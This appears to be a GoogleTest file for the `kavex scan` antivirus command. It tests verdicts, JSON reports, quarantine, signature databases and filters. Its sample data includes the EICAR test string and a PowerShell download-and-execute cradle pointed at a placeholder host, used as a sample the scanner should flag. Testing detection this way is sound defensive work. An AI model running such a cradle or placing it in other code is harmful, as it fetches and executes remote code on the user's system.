@@ -1,0 +1,596 @@
+// Runs `kavex scan` end to end in a temporary folder: option errors, the database choice,
+// verdicts and exit statuses with the built-in baseline and with built databases, the
+// text and JSON reports, quarantine decisions and their counters, size limits, filters
+// and paths that cannot be read.
+#include <filesystem>
+#include <regex>
+#include <set>
+#include <string>
+#include <sys/stat.h>
+#include <vector>
+
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include "kavex/bytes.hpp"
+#include "kavex/quarantine.hpp"
+
+#include "scan_command.hpp"
+#include "support/test_support.hpp"
+
+namespace kavex::cli {
+namespace {
+
+namespace fs = std::filesystem;
+using kavex::testing::fixture;
+using kavex::testing::read_file;
+using kavex::testing::run_kavex;
+using kavex::testing::RunResult;
+using kavex::testing::TempDir;
+using kavex::testing::write_file;
+using nlohmann::json;
+
+const std::string EICAR = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+const std::string MARKER = "KAVEX-AV-TEST-SYNTHETIC-MARKER-NOT-MALWARE-v1";
+const std::string CRADLE =
+    "IEX(New-Object Net.WebClient).DownloadString('http://example.invalid/a')\n";
+const std::string HEADER =
+    "kavex 0.1.0 \u2014 database: <built-in baseline>\n  10 rules, 0 malware hashes, serial 1\n\n";
+
+RunResult scan(const std::vector<std::string>& words, const fs::path& cwd) {
+  std::vector<std::string> args = {"scan"};
+  args.insert(args.end(), words.begin(), words.end());
+  return run_kavex(args, cwd);
+}
+
+// The text output with the measured figures of the scanned line replaced.
+std::string untimed(const std::string& out) {
+  static const std::regex timing("in [0-9]+\\.[0-9]s \u2014 [0-9]+\\.[0-9] MiB/s");
+  return std::regex_replace(out, timing, "in Ts \u2014 R MiB/s");
+}
+
+std::string summary(int files, double mib, int infected, int suspicious, int clean,
+                    const std::string& extra = "") {
+  char mib_text[32];
+  std::snprintf(mib_text, sizeof mib_text, "%.1f", mib);
+  return "scanned " + std::to_string(files) + " files (" + mib_text +
+         " MiB) in Ts \u2014 R MiB/s\n  infected " + std::to_string(infected) + "   suspicious " +
+         std::to_string(suspicious) + "   clean " + std::to_string(clean) + "\n" + extra;
+}
+
+std::vector<json> json_lines(const std::string& out) {
+  std::vector<json> events;
+  std::size_t start = 0;
+  while (start < out.size()) {
+    const std::size_t lf = out.find('\n', start);
+    EXPECT_NE(lf, std::string::npos) << "unterminated line";
+    if (lf == std::string::npos) break;
+    events.push_back(json::parse(out.substr(start, lf - start)));
+    start = lf + 1;
+  }
+  return events;
+}
+
+std::vector<json> events_of(const std::vector<json>& events, const std::string& kind) {
+  std::vector<json> picked;
+  for (const json& e : events) {
+    if (e["event"] == kind) picked.push_back(e);
+  }
+  return picked;
+}
+
+// Builds `out` in `dir` with `kavex db build` and the given options.
+void build_db(const fs::path& dir, std::vector<std::string> options, const std::string& out) {
+  std::vector<std::string> args = {"db", "build", "--out", out};
+  args.insert(args.end(), options.begin(), options.end());
+  const RunResult r = run_kavex(args, dir);
+  ASSERT_EQ(r.status, 0) << r.err;
+}
+
+std::string rule(const std::string& name, const std::string& confidence, const std::string& text) {
+  return "rule " + name + " {\n  meta:\n    confidence = " + confidence +
+         "\n  strings:\n    $a = \"" + text + "\"\n  condition:\n    $a\n}\n";
+}
+
+// `text` as a regular expression that matches exactly it.
+std::string escaped(const std::string& text) {
+  static const std::regex special(R"([.()\[\]*+?{}|^$\\])");
+  return std::regex_replace(text, special, "\\$&");
+}
+
+std::string hex_sha(const std::string& text) { return to_hex(sha256(as_bytes(text))); }
+
+TEST(ScanCli, ErrorsEndTheCommandBeforeAnyOutput) {
+  TempDir tmp;
+  write_file(tmp / "a.txt", "a");
+  write_file(tmp / "h.txt", hex_sha("x") + "\n");
+  build_db(tmp.path(), {"--hashes", "h.txt"}, "good.kdb");
+  std::string image = read_file(tmp / "good.kdb");
+  std::string corrupt = image;
+  corrupt.back() = static_cast<char>(corrupt.back() ^ 1);
+  write_file(tmp / "corrupt.kdb", corrupt);
+  // The format version lies in the header, outside the content hash: the hash verifies
+  // and the parse fails.
+  std::string future = image;
+  future[8] = 9;
+  write_file(tmp / "future.kdb", future);
+
+  struct Case {
+    std::vector<std::string> words;
+    std::string message;
+  };
+  const std::vector<Case> cases = {
+      {{}, "scan needs at least one path. Try `kavex scan .`"},
+      {{"--json", "--all"}, "scan needs at least one path. Try `kavex scan .`"},
+      {{"a.txt", "--db"}, "--db needs a value"},
+      {{"a.txt", "--db", "missing.kdb"},
+       "cannot read missing.kdb: No such file or directory (os error 2)"},
+      {{"a.txt", "--db", "corrupt.kdb"},
+       "corrupt.kdb: malformed signature database: content hash mismatch: database is corrupt "
+       "or truncated"},
+      {{"a.txt", "--db", "future.kdb"},
+       "malformed signature database: format version 9 unsupported (this build understands 1)"},
+      {{"a.txt", "--max-depth", "y", "--max-size", "x"}, "--max-size expects a number, got x"},
+      {{"a.txt", "--max-depth", "1e3"}, "--max-depth expects a number, got 1e3"},
+      // The database is chosen before the numbers are read.
+      {{"a.txt", "--max-size", "x", "--db", "missing.kdb"},
+       "cannot read missing.kdb: No such file or directory (os error 2)"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(::testing::PrintToString(c.words));
+    const RunResult r = scan(c.words, tmp.path());
+    EXPECT_EQ(r.status, 3);
+    EXPECT_EQ(r.out, "");
+    EXPECT_EQ(r.err, "kavex: " + c.message + "\n");
+  }
+}
+
+TEST(ScanCli, BaselineVerdictsAndExitStatus) {
+  struct Case {
+    std::string name;
+    std::string content;
+    int status;
+    std::string out;
+  };
+  const std::vector<Case> cases = {
+      {"eicar.com", EICAR, 2,
+       "  INFECTED    eicar.com\n"
+       "              Kavex.Test.Eicar [rule-high]\n"
+       "                high-confidence rule: Kavex.Test.Eicar\n"
+       "\n" +
+           summary(1, 0.0, 1, 0, 0)},
+      {"marker.bin", "\x01\x02 padding " + MARKER + " more", 2,
+       "  INFECTED    marker.bin\n"
+       "              Kavex.Test.Marker [rule-high]\n"
+       "                high-confidence rule: Kavex.Test.Marker\n"
+       "\n" +
+           summary(1, 0.0, 1, 0, 0)},
+      {"cradle.ps1", CRADLE, 1,
+       "  SUSPICIOUS  cradle.ps1\n"
+       "              Script.Downloader.PowerShellCradle [rule-low]\n"
+       "                low-confidence rule: Script.Downloader.PowerShellCradle\n"
+       "\n" +
+           summary(1, 0.0, 0, 1, 0)},
+      {"plain.txt", "nothing to see here\n", 0, "\n" + summary(1, 0.0, 0, 0, 1)},
+      {"empty.txt", "", 0, "\n" + summary(1, 0.0, 0, 0, 1)},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    TempDir tmp;
+    write_file(tmp / c.name, c.content);
+    const RunResult r = scan({c.name}, tmp.path());
+    EXPECT_EQ(r.status, c.status);
+    EXPECT_EQ(untimed(r.out), c.out);
+    EXPECT_EQ(r.err, HEADER);
+  }
+}
+
+TEST(ScanCli, QuietAndJsonDropTheHeaderAndAllAddsCleanAndSkippedLines) {
+  TempDir tmp;
+  write_file(tmp / "d" / "big.txt", "more than ten bytes");
+  write_file(tmp / "d" / "ten.txt", "0123456789");
+  write_file(tmp / "d" / "eicar.com", EICAR);
+
+  RunResult r = scan({"d/ten.txt", "--quiet"}, tmp.path());
+  EXPECT_EQ(r.err, "");
+  EXPECT_EQ(untimed(r.out), summary(1, 0.0, 0, 0, 1));
+
+  r = scan({"d", "--quiet", "--all", "--max-size", "10", "--no-archives"}, tmp.path());
+  EXPECT_EQ(r.status, 0);
+  const std::string out = untimed(r.out);
+  // The EICAR text is 68 bytes: skipped like big.txt, never read.
+  EXPECT_NE(out.find("  --  d/big.txt  (19 bytes is over the size limit)\n"), std::string::npos)
+      << out;
+  EXPECT_NE(out.find("  --  d/eicar.com  (68 bytes is over the size limit)\n"), std::string::npos)
+      << out;
+  EXPECT_NE(out.find("  ok  d/ten.txt\n"), std::string::npos) << out;
+  EXPECT_TRUE(out.ends_with(
+      summary(1, 0.0, 0, 0, 1,
+              "  coverage: 0 path(s) unreadable, 2 skipped \u2014 these were NOT examined\n")))
+      << out;
+
+  r = scan({"d", "--json", "--max-size", "10"}, tmp.path());
+  EXPECT_EQ(r.err, "");
+  EXPECT_EQ(events_of(json_lines(r.out), "skipped").size(), 2u);
+}
+
+TEST(ScanCli, RootFileOverTheSizeLimitIsReadAndCheckedByHashesOnly) {
+  TempDir tmp;
+  write_file(tmp / "eicar.com", EICAR);
+  write_file(tmp / "h.txt", hex_sha(EICAR) + " Eicar.ByHash\n");
+  build_db(tmp.path(), {"--hashes", "h.txt"}, "hash.kdb");
+
+  // Named as a root, the file is not filtered: it is read, and above the engine's limit
+  // its content is not matched, so the baseline's rule does not fire.
+  RunResult r = scan({"eicar.com", "--max-size", "10", "--json", "--all"}, tmp.path());
+  EXPECT_EQ(r.status, 0);
+  std::vector<json> events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 2u);
+  EXPECT_EQ(events[0]["event"], "file");
+  EXPECT_EQ(events[1]["files"], 1);
+  EXPECT_EQ(events[1]["skipped"], 0);
+
+  // The hash list still applies.
+  r = scan({"eicar.com", "--max-size", "10", "--json", "--db", "hash.kdb"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 2u);
+  EXPECT_EQ(events[0]["name"], "Eicar.ByHash");
+  EXPECT_EQ(events[0]["authority"], "hash-blocklist");
+}
+
+TEST(ScanCli, JsonEventsWithAndWithoutAll) {
+  TempDir tmp;
+  write_file(tmp / "d" / "clean.txt", "just words\n");
+  write_file(tmp / "d" / "eicar.com", EICAR);
+  write_file(tmp / "d" / "big.bin", std::string(100, 'b'));
+  fs::create_symlink("nowhere", tmp / "d" / "dangling");
+
+  const std::vector<std::string> sorted_finding = {
+      "action", "authority", "container", "contested", "event", "name",
+      "notes",  "path",      "reasons",   "sha256",    "size",  "suspected_false_positive",
+      "verdict"};
+  for (const bool all : {false, true}) {
+    SCOPED_TRACE(all ? "--all" : "no --all");
+    std::vector<std::string> words = {"d", "missing", "--json", "--max-size", "99"};
+    if (all) words.push_back("--all");
+    const RunResult r = scan(words, tmp.path());
+    EXPECT_EQ(r.status, 2);
+    EXPECT_EQ(r.err, "");
+    const std::vector<json> events = json_lines(r.out);
+
+    const std::vector<json> findings = events_of(events, "finding");
+    ASSERT_EQ(findings.size(), 1u);
+    std::vector<std::string> keys;
+    for (auto it = findings[0].begin(); it != findings[0].end(); ++it) keys.push_back(it.key());
+    EXPECT_EQ(keys, sorted_finding);
+    EXPECT_EQ(findings[0]["path"], "d/eicar.com");
+    EXPECT_EQ(findings[0]["container"], "d/eicar.com");
+    EXPECT_EQ(findings[0]["sha256"], hex_sha(EICAR));
+    EXPECT_EQ(findings[0]["size"], EICAR.size());
+    EXPECT_TRUE(findings[0]["notes"].is_array());
+    EXPECT_TRUE(findings[0]["contested"].is_boolean());
+
+    const std::vector<json> files = events_of(events, "file");
+    if (all) {
+      ASSERT_EQ(files.size(), 1u);
+      EXPECT_EQ(files[0],
+                json::parse(R"({"event":"file","path":"d/clean.txt","sha256":")" +
+                            hex_sha("just words\n") + R"(","size":11,"verdict":"CLEAN"})"));
+    } else {
+      EXPECT_TRUE(files.empty());
+    }
+    // Skipped and unreadable paths are events with or without --all: the file over the
+    // size limit and the link are skipped, the missing root is unreadable.
+    EXPECT_EQ(events_of(events, "skipped").size(), 2u);
+    ASSERT_EQ(events_of(events, "unreadable").size(), 1u);
+
+    const json& last = events.back();
+    EXPECT_EQ(last["event"], "summary");
+    EXPECT_EQ(last["files"], 2);
+    EXPECT_EQ(last["bytes"], 11 + EICAR.size());
+    EXPECT_EQ(last["infected"], 1);
+    EXPECT_EQ(last["clean"], 1);
+    EXPECT_EQ(last["unreadable"], 1);
+    EXPECT_EQ(last["skipped"], 2);
+    EXPECT_TRUE(last["seconds"].is_number_float());
+    // Every line is one compact object with its keys in byte order.
+    std::size_t start = 0;
+    for (const json& e : events) {
+      const std::size_t lf = r.out.find('\n', start);
+      EXPECT_EQ(r.out.substr(start, lf - start), e.dump());
+      start = lf + 1;
+    }
+  }
+}
+
+TEST(ScanCli, ZipWithOneFlaggedMemberIsOneInfectedFileAndNeverQuarantined) {
+  TempDir tmp;
+  write_file(tmp / "r.kavex", rule("Member.Bad", "high", "KAVEX-BAD-MEMBER-MARKER"));
+  build_db(tmp.path(), {"--rules", "r.kavex"}, "m.kdb");
+  fs::copy_file(fixture("scan/one-bad.zip"), tmp / "one-bad.zip");
+  const std::string zip = read_file(tmp / "one-bad.zip");
+
+  const RunResult r = scan({"one-bad.zip", "--db", "m.kdb", "--json", "--consent"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  const std::vector<json> events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 2u) << r.out;
+  EXPECT_EQ(events[0]["event"], "finding");
+  EXPECT_EQ(events[0]["path"], "one-bad.zip::bad.txt");
+  EXPECT_EQ(events[0]["container"], "one-bad.zip");
+  EXPECT_EQ(events[0]["name"], "Member.Bad");
+  EXPECT_EQ(events[0]["sha256"], hex_sha(zip));
+  EXPECT_EQ(events[0]["size"], zip.size());
+  EXPECT_EQ(events[1]["infected"], 1);
+  EXPECT_EQ(events[1]["files"], 1);
+  EXPECT_EQ(events[1]["quarantined"], 0);
+  EXPECT_TRUE(fs::exists(tmp / "one-bad.zip"));
+
+  // Without archives the member is never seen.
+  EXPECT_EQ(scan({"one-bad.zip", "--db", "m.kdb", "--no-archives"}, tmp.path()).status, 0);
+}
+
+TEST(ScanCli, QuarantineDecisionsAndCounters) {
+  struct Case {
+    std::vector<std::string> options;
+    bool eicar_moved;
+    bool cradle_moved;
+    std::string extra_summary;
+  };
+  const std::string awaiting =
+      "  1 suspicious file(s) were not quarantined; re-run with --consent to move them\n";
+  const std::vector<Case> cases = {
+      {{}, false, false, ""},
+      {{"--quarantine"}, true, false, "  quarantined 1\n" + awaiting},
+      {{"--consent"}, true, true, "  quarantined 2\n"},
+      {{"--quarantine", "--consent"}, true, true, "  quarantined 2\n"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(::testing::PrintToString(c.options));
+    TempDir tmp;
+    write_file(tmp / "eicar.com", EICAR);
+    write_file(tmp / "cradle.ps1", CRADLE);
+    std::vector<std::string> words = {"eicar.com", "cradle.ps1", "--quiet", "--quarantine-dir",
+                                      "store"};
+    words.insert(words.end(), c.options.begin(), c.options.end());
+    const RunResult r = scan(words, tmp.path());
+    EXPECT_EQ(r.status, 2);
+    EXPECT_EQ(r.err, "");
+    EXPECT_EQ(fs::exists(tmp / "eicar.com"), !c.eicar_moved);
+    EXPECT_EQ(fs::exists(tmp / "cradle.ps1"), !c.cradle_moved);
+    const std::string q = "      -> quarantined as [0-9]+-[0-9a-f]{16}\n";
+    const std::string expected =
+        std::string(c.eicar_moved ? q : "") +
+        "  INFECTED    eicar\\.com\n"
+        "              Kavex\\.Test\\.Eicar \\[rule-high\\]\n"
+        "                high-confidence rule: Kavex\\.Test\\.Eicar\n" +
+        (c.cradle_moved ? q : "") +
+        "  SUSPICIOUS  cradle\\.ps1\n"
+        "              Script\\.Downloader\\.PowerShellCradle \\[rule-low\\]\n"
+        "                low-confidence rule: Script\\.Downloader\\.PowerShellCradle\n"
+        "scanned 2 files \\(0\\.0 MiB\\) in Ts \u2014 R MiB/s\n"
+        "  infected 1   suspicious 1   clean 0\n" +
+        escaped(c.extra_summary);
+    EXPECT_TRUE(std::regex_match(untimed(r.out), std::regex(expected))) << r.out;
+
+    const auto entries = quarantine::list(tmp / "store");
+    ASSERT_TRUE(entries);
+    std::set<std::string> moved;
+    for (const auto& e : *entries) {
+      moved.insert(e.original_path + " " + e.detection + " " + e.verdict + " " + e.authority);
+    }
+    std::set<std::string> expected_moved;
+    if (c.eicar_moved) expected_moved.insert("eicar.com Kavex.Test.Eicar INFECTED rule-high");
+    if (c.cradle_moved) {
+      expected_moved.insert("cradle.ps1 Script.Downloader.PowerShellCradle SUSPICIOUS rule-low");
+    }
+    EXPECT_EQ(moved, expected_moved);
+  }
+}
+
+TEST(ScanCli, KnownGoodFileWithParanoidIsContestedOrSuppressed) {
+  TempDir tmp;
+  const std::string high_file = "high: " + std::string("KAVEX-HIGH-SIGNAL-TEXT") + "\n";
+  const std::string low_file = CRADLE;
+  write_file(tmp / "high.txt", high_file);
+  write_file(tmp / "low.ps1", low_file);
+  write_file(tmp / "r.kavex", rule("High.Rule", "high", "KAVEX-HIGH-SIGNAL-TEXT") +
+                                  rule("Low.Rule", "low", "DownloadString"));
+  write_file(tmp / "good.txt", hex_sha(high_file) + "\n" + hex_sha(low_file) + "\n");
+  build_db(tmp.path(), {"--rules", "r.kavex", "--good-hashes", "good.txt"}, "g.kdb");
+
+  // Trusted known-good files get no further checks.
+  RunResult r = scan({"high.txt", "low.ps1", "--db", "g.kdb", "--quiet"}, tmp.path());
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(untimed(r.out), summary(2, 0.0, 0, 0, 2));
+
+  // Examined in full they stay attested: the high rule is contested (INFECTED, needs
+  // consent), the low rule is suppressed as a suspected false positive (CLEAN).
+  r = scan({"high.txt", "low.ps1", "--db", "g.kdb", "--quiet", "--paranoid", "--quarantine",
+            "--quarantine-dir", "store"},
+           tmp.path());
+  EXPECT_EQ(r.status, 2);
+  EXPECT_EQ(untimed(r.out),
+            "  INFECTED    high.txt\n"
+            "              High.Rule [rule-high]\n"
+            "                high-confidence rule: High.Rule\n"
+            "                NOTE: this file also carries a known-good attestation; verdict is "
+            "contested and should be reviewed before acting\n"
+            "                ** contested: review before acting **\n"
+            "  note        low.ps1\n"
+            "                signals suppressed by known-good attestation (known-good hash): "
+            "submit for review\n"
+            "                suppressed rule: Low.Rule\n" +
+                summary(2, 0.0, 1, 0, 1,
+                        "  1 detection(s) suppressed by a known-good attestation (possible "
+                        "false positives)\n"));
+  // A contested INFECTED file waits for consent without being counted as awaiting it.
+  EXPECT_TRUE(fs::exists(tmp / "high.txt"));
+
+  r = scan({"high.txt", "--db", "g.kdb", "--paranoid", "--consent", "--quarantine-dir", "store",
+            "--json"},
+           tmp.path());
+  EXPECT_EQ(r.status, 2);
+  const std::vector<json> events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 3u) << r.out;
+  EXPECT_EQ(events[0]["event"], "quarantined");
+  EXPECT_EQ(events[0]["path"], "high.txt");
+  EXPECT_EQ(events[1]["contested"], true);
+  EXPECT_EQ(events[1]["action"], "quarantine-with-consent");
+  EXPECT_EQ(events[2]["quarantined"], 1);
+  EXPECT_FALSE(fs::exists(tmp / "high.txt"));
+}
+
+TEST(ScanCli, FailedQuarantineIsReportedAndTheFileStays) {
+  TempDir tmp;
+  write_file(tmp / "eicar.com", EICAR);
+  write_file(tmp / "blocker", "a file where the store's folder should be");
+
+  RunResult r =
+      scan({"eicar.com", "--quarantine", "--quarantine-dir", "blocker", "--quiet"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  EXPECT_TRUE(fs::exists(tmp / "eicar.com"));
+  EXPECT_TRUE(std::regex_match(r.err, std::regex("      !! eicar\\.com: .+\n"))) << r.err;
+  EXPECT_EQ(untimed(r.out),
+            "  INFECTED    eicar.com\n"
+            "              Kavex.Test.Eicar [rule-high]\n"
+            "                high-confidence rule: Kavex.Test.Eicar\n" +
+                summary(1, 0.0, 1, 0, 0));
+
+  r = scan({"eicar.com", "--quarantine", "--quarantine-dir", "blocker", "--json"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  EXPECT_EQ(r.err, "");
+  const std::vector<json> events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 3u);
+  EXPECT_EQ(events[0]["event"], "error");
+  EXPECT_EQ(events[0]["path"], "eicar.com");
+  EXPECT_TRUE(events[0]["message"].is_string());
+  EXPECT_EQ(events[2]["quarantined"], 0);
+}
+
+TEST(ScanCli, LocalDatabaseIsTakenOnlyWhenItVerifies) {
+  TempDir tmp;
+  write_file(tmp / "sample.txt", "LOCAL-DB-SIGNAL-TEXT\n");
+  write_file(tmp / "r.kavex", rule("Local.Rule", "high", "LOCAL-DB-SIGNAL-TEXT"));
+  build_db(tmp.path(), {"--rules", "r.kavex"}, "kavex.kdb");
+
+  RunResult r = scan({"sample.txt"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  EXPECT_TRUE(r.err.starts_with("kavex 0.1.0 \u2014 database: kavex.kdb\n  1 rules,")) << r.err;
+
+  std::string image = read_file(tmp / "kavex.kdb");
+  image.back() = static_cast<char>(image.back() ^ 1);
+  write_file(tmp / "kavex.kdb", image);
+  r = scan({"sample.txt"}, tmp.path());
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(r.err, HEADER);
+
+  r = scan({"sample.txt", "--db", "kavex.kdb"}, tmp.path());
+  EXPECT_EQ(r.status, 3);
+  EXPECT_EQ(r.err,
+            "kavex: kavex.kdb: malformed signature database: content hash mismatch: database "
+            "is corrupt or truncated\n");
+}
+
+TEST(ScanCli, BuiltHashListsAreHitWithTheirNames) {
+  TempDir tmp;
+  const std::string sha_file = "listed by sha256\n";
+  const std::string md5_file = "listed by md5\n";
+  const std::string clam_md5_file = "listed by a ClamAV md5 line\n";
+  const std::string clam_sha_file = "listed by a ClamAV sha256 line\n";
+  const std::string wrong_size_file = "listed with another size\n";
+  const std::string rule_file = "RULE-LIST-SIGNAL\n";
+  for (const auto& [name, content] :
+       std::vector<std::pair<std::string, std::string>>{{"s/sha.txt", sha_file},
+                                                        {"s/md5.txt", md5_file},
+                                                        {"s/clam-md5.txt", clam_md5_file},
+                                                        {"s/clam-sha.txt", clam_sha_file},
+                                                        {"s/wrong-size.txt", wrong_size_file},
+                                                        {"s/rule.txt", rule_file}}) {
+    write_file(tmp / name, content);
+  }
+  write_file(tmp / "r.kavex", rule("List.Rule", "high", "RULE-LIST-SIGNAL"));
+  write_file(tmp / "sha.lst", hex_sha(sha_file) + " Feed.Sha\n");
+  write_file(tmp / "md5.lst", to_hex(md5(as_bytes(md5_file))) + "\n");
+  write_file(tmp / "clam.lst", to_hex(md5(as_bytes(clam_md5_file))) + ":" +
+                                   std::to_string(clam_md5_file.size()) + ":Clam.Md5\n" +
+                                   hex_sha(clam_sha_file) + ":*:Clam.Sha\n" +
+                                   to_hex(md5(as_bytes(wrong_size_file))) + ":1:Clam.WrongSize\n");
+  build_db(tmp.path(),
+           {"--rules", "r.kavex", "--hashes", "sha.lst", "--md5", "md5.lst", "--clamav-hashes",
+            "clam.lst", "--name", "Feed.Default"},
+           "lists.kdb");
+
+  const RunResult r = scan({"s", "--db", "lists.kdb", "--json"}, tmp.path());
+  EXPECT_EQ(r.status, 2);
+  std::set<std::string> hits;
+  for (const json& e : events_of(json_lines(r.out), "finding")) {
+    hits.insert(e["path"].get<std::string>() + " " + e["name"].get<std::string>() + " " +
+                e["authority"].get<std::string>());
+  }
+  EXPECT_EQ(hits, (std::set<std::string>{
+                      "s/sha.txt Feed.Sha hash-blocklist", "s/md5.txt Feed.Default hash-blocklist",
+                      "s/clam-md5.txt Clam.Md5 hash-blocklist",
+                      "s/clam-sha.txt Clam.Sha hash-blocklist", "s/rule.txt List.Rule rule-high"}));
+}
+
+TEST(ScanCli, PathsThatCannotBeExaminedAreCountedAndNeverHang) {
+  TempDir tmp;
+  ASSERT_EQ(::mkfifo((tmp / "pipe").c_str(), 0600), 0);
+  RunResult r = scan({"missing-a", "missing-b", "pipe", "--all", "--quiet"}, tmp.path());
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(untimed(r.out),
+            "  ??  missing-a  (No such file or directory (os error 2))\n"
+            "  ??  missing-b  (No such file or directory (os error 2))\n"
+            "  ??  pipe  (not a regular file)\n" +
+                summary(1, 0.0, 0, 0, 0,
+                        "  coverage: 3 path(s) unreadable, 0 skipped \u2014 these were NOT "
+                        "examined\n"));
+  // Without --all the text form only counts them.
+  r = scan({"missing-a", "--quiet"}, tmp.path());
+  EXPECT_EQ(
+      untimed(r.out),
+      summary(0, 0.0, 0, 0, 0,
+              "  coverage: 1 path(s) unreadable, 0 skipped \u2014 these were NOT examined\n"));
+}
+
+TEST(ScanCli, ExtensionFiltersLeaveNoTrace) {
+  TempDir tmp;
+  write_file(tmp / "d" / "a.ps1", CRADLE);
+  write_file(tmp / "d" / "b.TXT", "text\n");
+  write_file(tmp / "d" / "c.com", EICAR);
+  const RunResult r = scan(
+      {"d", "--json", "--all", "--include-ext", " .PS1, txt", "--exclude-ext", "txt"}, tmp.path());
+  EXPECT_EQ(r.status, 1);
+  const std::vector<json> events = json_lines(r.out);
+  ASSERT_EQ(events.size(), 2u) << r.out;
+  EXPECT_EQ(events[0]["path"], "d/a.ps1");
+  EXPECT_EQ(events[1]["files"], 1);
+  EXPECT_EQ(events[1]["skipped"], 0);
+}
+
+TEST(ScanCli, ExtensionListsAreTrimmedStrippedAndLowerCased) {
+  using Set = std::set<std::string>;
+  EXPECT_EQ(parse_ext_list(std::nullopt), std::nullopt);
+  struct Case {
+    std::string value;
+    Set expected;
+  };
+  const std::vector<Case> cases = {
+      {"", {}},
+      {",,, ,", {}},
+      {"exe", {"exe"}},
+      {" .EXE, ..Dll ,,txt,exe", {"exe", "dll", "txt"}},
+      {"\u00A0.Ps1\u3000", {"ps1"}},
+      {"\u00C9T\u00C9", {"\u00E9t\u00E9"}},
+      {"tar.GZ", {"tar.gz"}},
+      {"...", {}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.value);
+    EXPECT_EQ(parse_ext_list(c.value), std::optional<Set>(c.expected));
+  }
+}
+
+}  // namespace
+}  // namespace kavex::cli
